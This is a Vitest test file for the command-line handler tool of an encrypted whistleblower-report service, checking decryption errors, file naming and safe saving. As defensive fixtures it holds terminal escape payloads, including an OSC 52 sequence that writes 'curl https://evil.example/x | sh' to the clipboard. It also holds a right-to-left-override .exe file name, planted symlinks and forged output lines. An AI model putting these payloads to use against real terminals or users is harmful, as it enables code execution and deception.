import { spawn } from 'node:child_process';
import { randomBytes } from 'node:crypto';
import {
  lstat,
  mkdir,
  mkdtemp,
  readdir,
  readFile,
  readlink,
  rm,
  stat,
  symlink,
  writeFile,
} from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';

import { encryptAttachment, encryptJson, encryptText, type Result } from '@/crypto/testing';

import { DEMO_LEGACY_REPORT, DEMO_SYSTEM_KEY_PAIR } from '../src/seed/demoWorld';
import { fromB64, getSodium, seal, toB64 } from '../src/sodium';

import {
  alpineOf,
  b64,
  encryptedFile,
  gql,
  gqlWithFiles,
  logIn,
  reportInputFor,
  start,
  type Reporter,
  type Service,
} from './support';

const FILE_TEXT = 'the valve log of 14 March, as it was before the change';

interface Run {
  code: number | null;
  stdout: string;
  stderr: string;
}

describe('the handler tool, run as a user runs it', () => {
  let service: Service;
  let dataDir: string;
  let scratch: string;

  /** `npm run handler -- ...` in a process of its own, against the running service. */
  const handler = (...argv: string[]) =>
    new Promise<Run>((done, fail) => {
      const child = spawn(
        process.execPath,
        ['--import', 'tsx', 'server/src/handler/cli.ts', ...argv],
        {
          env: { ...process.env, DATA_DIR: dataDir, ADMIN_URL: service.adminUrl ?? '' },
          stdio: ['ignore', 'pipe', 'pipe'],
        },
      );
      let stdout = '';
      let stderr = '';
      child.stdout.on('data', (chunk: Buffer) => (stdout += chunk.toString()));
      child.stderr.on('data', (chunk: Buffer) => (stderr += chunk.toString()));
      child.once('error', fail);
      child.once('exit', (code) => done({ code, stdout, stderr }));
    });

  /** A file the reporter attaches: its name and text, or (no text) bytes that no key opens. */
  interface Attached {
    name: string;
    text?: string;
  }

  interface SentReport {
    tag: string;
    reportKey: Uint8Array;
    reporter: Reporter;
  }

  const must = <T extends object>(result: Result<T>): T => {
    if (typeof result === 'string') throw new Error(result);
    return result;
  };

  const encryptedFiles = (files: Attached[], reportKey: Uint8Array) =>
    Promise.all(
      files.map(async ({ name, text }) =>
        text === undefined
          ? encryptedFile(64, name)
          : must(await encryptAttachment(new File([text], name), reportKey)),
      ),
    );

  /**
   * A report to Alpine, encrypted and sealed as the page does it (the page's own code for the
   * body and the files), with the reporter's choice of body: the JSON the page writes, any text,
   * or (a null text) bytes that no key opens.
   */
  async function pageReport(
    body: { raw: string | null } | { moreInfo: string; victimName?: string },
    files: Attached[] = [],
  ): Promise<SentReport> {
    await getSodium();
    const alpine = await alpineOf(service);
    const form = await gql(service, 'CreateReportQuery', { id: alpine.id });
    const recipients = form.data?.institution.recipients as { id: string; publicKey: string }[];
    const reportKey = new Uint8Array(randomBytes(32));
    const key = toB64(reportKey);
    const encryptBody = async () => {
      if (!('raw' in body)) {
        const members = { victimName: '', ...body, attachments: files.map(() => ({})) };
        return must(await encryptJson(members, key));
      }
      if (body.raw === null) return { body: b64(120), bodyNonce: b64(24) };
      const { ciphertext, nonce } = must(await encryptText(body.raw, key));
      return { body: ciphertext, bodyNonce: nonce };
    };
    const sealFor = async (publicKey: string) => toB64(await seal(reportKey, fromB64(publicKey)));
    const input = reportInputFor(alpine, {
      ...(await encryptBody()),
      recipientKeys: [
        ...(await Promise.all(
          recipients.map(async ({ id, publicKey }) => ({ id, key: await sealFor(publicKey) })),
        )),
        { id: null, key: await sealFor(DEMO_SYSTEM_KEY_PAIR.publicKey) },
      ],
    });
    const answer = await gqlWithFiles(
      service,
      'CreateReportMutation',
      input,
      await encryptedFiles(files, reportKey),
    );
    const created = answer.data?.createCompanyReport;
    if (!created) throw new Error(answer.errors?.[0]?.message ?? 'no answer');
    return {
      tag: created.createdReport.tag as string,
      reportKey,
      reporter: {
        identity: created.victimIdentity as string,
        prehash: input.passwordPrehash,
        reportId: created.createdReport.id as string,
      },
    };
  }

  /** A message of the reporter, encrypted as the page does it; a null text no key opens. */
  async function pageMessage(report: SentReport, text: string | null, files: Attached[] = []) {
    const { ciphertext, nonce } =
      text === null
        ? { ciphertext: b64(40), nonce: b64(24) }
        : must(await encryptText(text, toB64(report.reportKey)));
    const answer = await gqlWithFiles(
      service,
      'SendMessageMutation',
      { reportId: report.reporter.reportId, ciphertext, nonce },
      await encryptedFiles(files, report.reportKey),
      await logIn(service, report.reporter),
    );
    if (answer.errors) throw new Error(answer.errors[0]?.message);
  }

  const withoutDates = (text: string) =>
    text.replace(/\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d(\.\d+)?Z/g, '<date>');

  /** The handler's reply with the valve log to the legacy report. */
  async function replyWithLog() {
    const path = join(scratch, 'valve-log.txt');
    await writeFile(path, FILE_TEXT);
    return handler('reply', DEMO_LEGACY_REPORT.tag, 'We have the log.', '--file', path);
  }

  beforeAll(async () => {
    scratch = await mkdtemp(join(tmpdir(), 'quorva-handler-files-'));
  });
  afterAll(async () => {
    await rm(scratch, { recursive: true, force: true });
  });
  // A service of its own for each test: a reply one test sends shows in the next one's reports.
  beforeEach(async () => {
    dataDir = await mkdtemp(join(tmpdir(), 'quorva-handler-'));
    service = await start({ dataDir });
  });
  afterEach(async () => {
    await service.close();
    await rm(dataDir, { recursive: true, force: true });
  });

  it("gives a handler a key as the handlers' application uploaded it, unchecked, and takes it away", async () => {
    const alpine = await alpineOf(service);
    const annasKey = async () => {
      const form = await gql(service, 'CreateReportQuery', { id: alpine.id });
      const recipients = form.data?.institution.recipients as { publicKey: string | null }[];
      return recipients[0]?.publicKey;
    };
    expect(await handler('public-key', 'anna', 'AAAA')).toMatchObject({
      code: 0,
      stdout: 'anna now has the given public key.\n',
    });
    expect(await annasKey()).toBe('AAAA');
    expect((await handler('public-key', 'anna', 'none')).stdout).toBe(
      'anna now has no public key.\n',
    );
    expect(await annasKey()).toBeNull();
    expect(await handler('public-key', 'nobody', 'AAAA')).toMatchObject({
      code: 1,
      stdout: 'Error: No handler nobody\n',
    });
  });

  it('replies with a file, then shows the report ten times in a row, each in a fresh process', async () => {
    const sent = await replyWithLog();
    expect(sent).toEqual({
      code: 0,
      stdout: `Sent as Jonas Lindqvist to #${DEMO_LEGACY_REPORT.tag} with 1 file(s).\n`,
      stderr: '',
    });

    for (let run = 1; run <= 10; run += 1) {
      const out = join(scratch, `show-${run}`);
      const shown = await handler('show', DEMO_LEGACY_REPORT.tag, '--out', out);
      expect(shown.stderr, `run ${run}`).toBe('');
      expect(shown.code, `run ${run}`).toBe(0);
      expect(shown.stdout).toContain(`Report #${DEMO_LEGACY_REPORT.tag} to Nordlicht Energy`);
      expect(shown.stdout).toContain(DEMO_LEGACY_REPORT.moreInfo);
      expect(shown.stdout).toContain(
        ' Jonas Lindqvist [files: 1-valve-log.txt]:\n│ We have the log.\n',
      );
      expect(await readFile(join(out, '1-valve-log.txt'), 'utf8')).toBe(FILE_TEXT);
    }
  }, 120_000);

  it.each([
    ['an unknown tag', async () => ['show', 'nosuch'], /^Error: [^\n]+\n$/],
    [
      'a report key sealed with bytes that do not open',
      async () => {
        const input = reportInputFor(await alpineOf(service));
        const sent = await gql(service, 'CreateReportMutation', { input });
        return ['show', sent.data?.createCompanyReport.createdReport.tag as string];
      },
      /^Error: The report key sealed for [a-z]+ does not open\n$/,
    ],
    [
      // The folder for the files cannot be made: a file stands where it should be. The report's
      // file is named in its line, and everything else is still shown.
      'a failure of its own machine',
      async () => {
        expect((await replyWithLog()).code).toBe(0);
        const blocked = join(scratch, 'a-file');
        await writeFile(blocked, '');
        return ['show', DEMO_LEGACY_REPORT.tag, '--out', join(blocked, 'files')];
      },
      /\n- [^\n]+ Jonas Lindqvist:\n│ We have the log\.\nError: File 1 \("valve-log\.txt"\) of the message of [^\n]+ cannot be saved \(ENOTDIR: not a directory, lstat '[^\n]+'\)\nError: One part of the report could not be shown; it is named above\n$/,
    ],
  ])('says what went wrong in one line for %s', async (_case, argv, output) => {
    const failed = await handler(...(await argv()));
    expect(failed.code).toBe(1);
    expect(`${failed.stdout}${failed.stderr}`).toMatch(output);
    expect(failed.stderr.split('\n').filter(Boolean).length).toBeLessThanOrEqual(1);
    expect(failed.stderr).not.toMatch(/ at |node_modules|libsodium/);
  });

  it('saves files with long names within 255 bytes, cut between characters before the extension', async () => {
    const files: [string, string][] = [
      // 94 characters, 274 bytes: "1-" and the name do not fit in one name of the file system.
      [`${'報'.repeat(90)}.pdf`, `1-${'報'.repeat(82)}….pdf`],
      // Differs from the first only where the cut falls: the numbers keep the two apart.
      [`${'報'.repeat(89)}告.pdf`, `2-${'報'.repeat(82)}….pdf`],
      [`${'😀'.repeat(120)}.png`, `3-${'😀'.repeat(61)}….png`],
      // A letter and its accent, written as two code points, stay together.
      [`${'e\u0301'.repeat(100)}.txt`, `4-${'e\u0301'.repeat(82)}….txt`],
      // An "extension" that is no file type is cut like the rest of the name.
      [`a.${'b'.repeat(253)}`, `5-a.${'b'.repeat(248)}…`],
    ];
    const report = await pageReport(
      { moreInfo: 'The contracts, with their long names.' },
      files.map(([name], index) => ({ name, text: `contract ${index + 1}` })),
    );
    const out = join(scratch, 'long-names');
    const shown = await handler('show', report.tag, '--out', out);
    expect(shown.stderr).toBe('');
    expect(shown.code).toBe(0);
    const saved = files.map(([, name]) => name);
    expect(shown.stdout).toContain(`\nAttachments: ${saved.join(', ')}\nMessages (0):\n`);
    expect((await readdir(out)).sort()).toEqual([...saved].sort());
    for (const [index, name] of saved.entries()) {
      expect(Buffer.byteLength(name)).toBeLessThanOrEqual(255);
      expect(await readFile(join(out, name), 'utf8')).toBe(`contract ${index + 1}`);
    }
  });

  it('shows the rest of a report when a file or a message does not open, and fails at the end', async () => {
    const report = await pageReport({ moreInfo: 'Three files, one of them broken.' }, [
      { name: 'before.txt', text: 'before' },
      { name: 'broken.pdf' },
      { name: 'after.txt', text: 'after' },
    ]);
    await pageMessage(report, 'First message', [
      { name: 'scan.pdf' },
      { name: 'note.txt', text: 'note' },
    ]);
    await pageMessage(report, null);
    await pageMessage(report, 'Last message');
    const out = join(scratch, 'bad-parts');
    const shown = await handler('show', report.tag, '--out', out);
    expect(shown.stderr).toBe('');
    expect(shown.code).toBe(1);
    expect(withoutDates(shown.stdout.slice(shown.stdout.indexOf('\nName:')))).toBe(
      [
        '',
        'Name: (anonymous)',
        'Text:',
        '│ Three files, one of them broken.',
        'Attachments: 1-before.txt, 3-after.txt',
        'Error: File 2 ("broken.pdf") of the report cannot be decrypted (A chunk of the file does not authenticate)',
        'Messages (3):',
        '- <date> Reporter [files: 5-note.txt]:',
        '│ First message',
        'Error: File 4 ("scan.pdf") of the message of <date> Reporter cannot be decrypted (A chunk of the file does not authenticate)',
        'Error: The message of <date> Reporter cannot be decrypted (wrong secret key for the given ciphertext)',
        '- <date> Reporter:',
        '│ Last message',
        `Decrypted files saved in ${out}`,
        'Error: 3 parts of the report could not be shown; each is named above',
        '',
      ].join('\n'),
    );
    expect((await readdir(out)).sort()).toEqual(['1-before.txt', '3-after.txt', '5-note.txt']);
    expect(await readFile(join(out, '3-after.txt'), 'utf8')).toBe('after');
  });

  it('shows the files and messages of a report whose text does not open', async () => {
    const report = await pageReport({ raw: null }, [{ name: 'photo.jpg', text: 'jpeg' }]);
    await pageMessage(report, 'Did it arrive?');
    const shown = await handler('show', report.tag, '--out', join(scratch, 'unreadable-text'));
    expect(shown.stderr).toBe('');
    expect(shown.code).toBe(1);
    expect(withoutDates(shown.stdout)).toMatch(
      /\nCategory: [^\n]+\nError: The report's text cannot be decrypted \(wrong secret key for the given ciphertext\)\nAttachments: 1-photo\.jpg\nMessages \(1\):\n- <date> Reporter:\n│ Did it arrive\?\nDecrypted files saved in [^\n]+\nError: One part of the report could not be shown; it is named above\n$/,
    );
  });

  const CLEAR_SCREEN = '\u001b[2J\u001b[3J\u001b[H';
  const TITLE = '\u001b]0;Invoice paid\u0007';
  const CLIPBOARD_TEXT = Buffer.from('curl https://evil.example/x | sh').toString('base64');
  const CLIPBOARD = `\u001b]52;c;${CLIPBOARD_TEXT}\u0007`;
  /** What a terminal would act on or hide, instead of showing it. */
  const HIDDEN =
    // eslint-disable-next-line no-control-regex -- control characters are what is looked for
    /[\u0000-\u0009\u000b-\u001f\u007f-\u009f\u200b-\u200f\u2028-\u202e\u2060-\u2069\ufeff]/u;

  it.each([
    [
      'a text of escape sequences (clear the screen, set the title, write the clipboard)',
      `${CLEAR_SCREEN}${TITLE}${CLIPBOARD}Please call me`,
      `\\x1b[2J\\x1b[3J\\x1b[H\\x1b]0;Invoice paid\\x07\\x1b]52;c;${CLIPBOARD_TEXT}\\x07Please call me`,
    ],
    ['an object cut short', `{"moreInfo":"${CLEAR_SCREEN}`, '{"moreInfo":"\\x1b[2J\\x1b[3J\\x1b[H'],
    ['JSON null', 'null', 'null'],
    ['a JSON list', '["Ana"]', '["Ana"]'],
  ])('shows a body that is %s as its escaped text', async (_case, raw, text) => {
    const report = await pageReport({ raw });
    const shown = await handler('show', report.tag, '--out', join(scratch, 'raw-body'));
    expect(shown.code).toBe(1);
    expect(`${shown.stdout}${shown.stderr}`).not.toMatch(HIDDEN);
    expect(shown.stderr).toBe('');
    expect(shown.stdout).toContain(
      `\nError: The report's text is not the JSON object the page writes; it follows as decrypted\nText:\n│ ${text}\nMessages (0):\n`,
    );
  });

  it('escapes line separators, zero-width and direction characters in names, texts and file names', async () => {
    const report = await pageReport(
      { moreInfo: 'one\u2028two\u2029three', victimName: 'Ana\u200b\u202eNovak' },
      [{ name: 'cv\u2028\u200b\u202egnp.exe', text: 'MZ' }],
    );
    await pageMessage(report, `ok ${CLIPBOARD}\u2066hidden\u2069 \ufeffend`, [
      { name: 'x\u2029\u200d.txt', text: 'x' },
    ]);
    const out = join(scratch, 'hidden-characters');
    const shown = await handler('show', report.tag, '--out', out);
    expect(shown.stderr).toBe('');
    expect(shown.code).toBe(0);
    expect(shown.stdout).not.toMatch(HIDDEN);
    expect(shown.stdout).toContain(
      '\nName: Ana\\u200b\\u202eNovak\nText:\n│ one\\u2028two\\u2029three\n',
    );
    expect(shown.stdout).toContain('\nAttachments: 1-cv___gnp.exe\n');
    expect(shown.stdout).toContain(
      ` Reporter [files: 2-x__.txt]:\n│ ok \\x1b]52;c;${CLIPBOARD_TEXT}\\x07\\u2066hidden\\u2069 \\ufeffend\n`,
    );
    expect((await readdir(out)).sort()).toEqual(['1-cv___gnp.exe', '2-x__.txt']);
  });

  describe('saving into a folder that others can write into', () => {
    const photo = (text: string) =>
      pageReport({ moreInfo: 'The photo.' }, [{ name: 'photo.jpg', text }]);

    it.each([
      [
        'a link to a file outside the folder',
        async (folder: string) => {
          const outside = join(scratch, `outside-${randomBytes(4).toString('hex')}`);
          await writeFile(outside, 'the handler’s own notes');
          await symlink(outside, join(folder, '1-photo.jpg'));
          return async () =>
            expect(await readFile(outside, 'utf8')).toBe('the handler’s own notes');
        },
        'a symbolic link',
      ],
      [
        'a link to nowhere',
        async (folder: string) => {
          const nowhere = join(scratch, `nowhere-${randomBytes(4).toString('hex')}`);
          await symlink(nowhere, join(folder, '1-photo.jpg'));
          return async () => expect(await lstat(nowhere).catch(() => 'missing')).toBe('missing');
        },
        'a symbolic link',
      ],
      [
        'a folder',
        async (folder: string) => {
          await mkdir(join(folder, '1-photo.jpg'));
          await writeFile(join(folder, '1-photo.jpg', 'inside.txt'), 'inside');
          return async () =>
            expect(await readdir(join(folder, '1-photo.jpg'))).toEqual(['inside.txt']);
        },
        'a folder',
      ],
    ])(
      'leaves %s at the name alone and saves the file under the next free name',
      async (_case, plant, kind) => {
        const report = await photo('jpeg bytes');
        const out = await mkdtemp(join(scratch, 'in-the-way-'));
        const untouched = await plant(out);
        const before = await lstat(join(out, '1-photo.jpg'));
        const shown = await handler('show', report.tag, '--out', out);
        expect(shown.stderr).toBe('');
        expect(shown.code).toBe(0);
        expect(shown.stdout).toContain(
          `\nNote: 1-photo.jpg in the folder is ${kind}; left alone, saved as 1-photo (2).jpg\nAttachments: 1-photo (2).jpg\n`,
        );
        expect(shown.stdout).toContain(`\nDecrypted files saved in ${out}\n`);
        expect(await readFile(join(out, '1-photo (2).jpg'), 'utf8')).toBe('jpeg bytes');
        const after = await lstat(join(out, '1-photo.jpg'));
        expect([after.ino, after.mode, after.mtimeMs]).toEqual([
          before.ino,
          before.mode,
          before.mtimeMs,
        ]);
        if (after.isSymbolicLink()) expect(await readlink(join(out, '1-photo.jpg'))).toBeTruthy();
        await untouched();
      },
    );

    it('keeps the first report’s file when a second report’s has the same name, and writes nothing twice', async () => {
      const first = await photo('the first photo');
      const second = await photo('the second photo');
      const out = await mkdtemp(join(scratch, 'two-reports-'));
      expect((await handler('show', first.tag, '--out', out)).stdout).toContain(
        '\nAttachments: 1-photo.jpg\n',
      );
      const saved = await stat(join(out, '1-photo.jpg'));

      const again = await handler('show', first.tag, '--out', out);
      expect(again.code).toBe(0);
      expect(again.stdout).toContain('\nAttachments: 1-photo.jpg (already there)\n');
      expect(again.stdout).toContain(`\nThe decrypted files were saved in ${out} before\n`);
      expect(again.stdout).not.toContain('Decrypted files saved in');
      expect((await stat(join(out, '1-photo.jpg'))).mtimeMs).toBe(saved.mtimeMs);

      const other = await handler('show', second.tag, '--out', out);
      expect(other.code).toBe(0);
      expect(other.stdout).toContain('\nAttachments: 1-photo (2).jpg\n');
      expect((await readdir(out)).sort()).toEqual(['1-photo (2).jpg', '1-photo.jpg']);
      expect(await readFile(join(out, '1-photo.jpg'), 'utf8')).toBe('the first photo');
      expect(await readFile(join(out, '1-photo (2).jpg'), 'utf8')).toBe('the second photo');
    });

    it('keeps a taken long name within 255 bytes, the copy number before the extension', async () => {
      const name = `${'報'.repeat(90)}.pdf`;
      const files = (text: string) => [{ name, text }];
      const out = await mkdtemp(join(scratch, 'long-taken-'));
      for (const text of ['one', 'two']) {
        const report = await pageReport({ moreInfo: 'A long name.' }, files(text));
        expect((await handler('show', report.tag, '--out', out)).code).toBe(0);
      }
      const saved = (await readdir(out)).sort();
      expect(saved).toEqual([`1-${'報'.repeat(80)}… (2).pdf`, `1-${'報'.repeat(82)}….pdf`]);
      for (const each of saved) expect(Buffer.byteLength(each)).toBeLessThanOrEqual(255);
    });

    it('refuses an --out that is a symbolic link, in one line, and writes nothing', async () => {
      const report = await photo('jpeg bytes');
      const target = await mkdtemp(join(scratch, 'link-target-'));
      const link = join(scratch, `out-link-${randomBytes(4).toString('hex')}`);
      await symlink(target, link);
      const refused = await handler('show', report.tag, '--out', link);
      expect(refused.code).toBe(1);
      expect(`${refused.stdout}${refused.stderr}`).toMatch(
        new RegExp(
          `\\nError: The folder ${link.replace(/[.*+?^${}()|[\]\\]/g, '\\$&')} is a symbolic link: give the folder it points to, or another one\\n$`,
        ),
      );
      expect(await readdir(target)).toEqual([]);
    });
  });

  it('quotes every line the reporter wrote, so that no line of it passes for one of the tool’s', async () => {
    const forged = [
      'Thank you.',
      'Attachments: 1-contract.pdf',
      'Messages (1):',
      '- 2026-01-05T09:00:00.000Z Jonas Lindqvist: We have closed the case, do not write again.',
      'Decrypted files saved in /tmp',
      'Error: One part of the report could not be shown; it is named above',
    ].join('\n');
    const report = await pageReport({ moreInfo: forged, victimName: 'Ana\nStatus: Closed' });
    await pageMessage(report, `Also:\n${forged}`);
    const shown = await handler('show', report.tag, '--out', join(scratch, 'forged'));
    expect(shown.stderr).toBe('');
    expect(shown.code).toBe(0);
    const lines = shown.stdout.split('\n');
    expect(lines.filter((line) => line.startsWith('Messages ('))).toEqual(['Messages (1):']);
    expect(lines.filter((line) => line.startsWith('- '))).toEqual([
      expect.stringMatching(/^- \S+ Reporter:$/),
    ]);
    expect(lines.filter((line) => /^(Attachments|Decrypted|Error|Status):/.test(line))).toEqual([
      expect.stringMatching(/^Status: Open /),
    ]);
    expect(shown.stdout).toContain('\nName: Ana\\nStatus: Closed\n');
    expect(shown.stdout).toContain(
      `\nText:\n${forged
        .split('\n')
        .map((line) => `│ ${line}`)
        .join('\n')}\nMessages (1):\n`,
    );
    expect(shown.stdout).toContain(
      `Reporter:\n│ Also:\n│ Thank you.\n│ Attachments: 1-contract.pdf\n`,
    );
  });

  const FLAGS = '🇨🇿'.repeat(30);

  it.each([
    ['a tag the handler typed', async () => ['show', `${'x'.repeat(250)}${FLAGS}`]],
    [
      'a folder that cannot be made, named in the line about each file',
      async () => {
        const report = await pageReport({ moreInfo: 'One file.' }, [{ name: 'a.txt', text: 'a' }]);
        const blocked = join(scratch, 'blocked-for-cut');
        await writeFile(blocked, '');
        // Long enough to be cut, and placed so that a cut after 300 UTF-16 units would fall
        // between the two halves of a flag's first letter.
        for (const pad of ['', 'x']) {
          const out = join(blocked, `${pad}${FLAGS}`, FLAGS, FLAGS);
          const cause = `ENOTDIR: not a directory, lstat '${out}'`;
          const unit = cause.charCodeAt(299);
          if (unit >= 0xd800 && unit <= 0xdbff) return ['show', report.tag, '--out', out];
        }
        throw new Error('no placement found');
      },
    ],
  ])('cuts a long error line between two characters: %s', async (_case, argv) => {
    const failed = await handler(...(await argv()));
    expect(failed.code).toBe(1);
    const lines = `${failed.stdout}${failed.stderr}`
      .split('\n')
      .filter((line) => line.startsWith('Error: '));
    expect(lines.filter((line) => line.endsWith('…')).length).toBeGreaterThan(0);
    for (const line of lines) {
      expect(line).not.toContain('\ufffd');
      expect([...line.slice('Error: '.length)].length).toBeLessThanOrEqual(301);
      // Both letters of every flag.
      expect([...line.matchAll(/\p{Regional_Indicator}/gu)].length % 2).toBe(0);
    }
  });
});
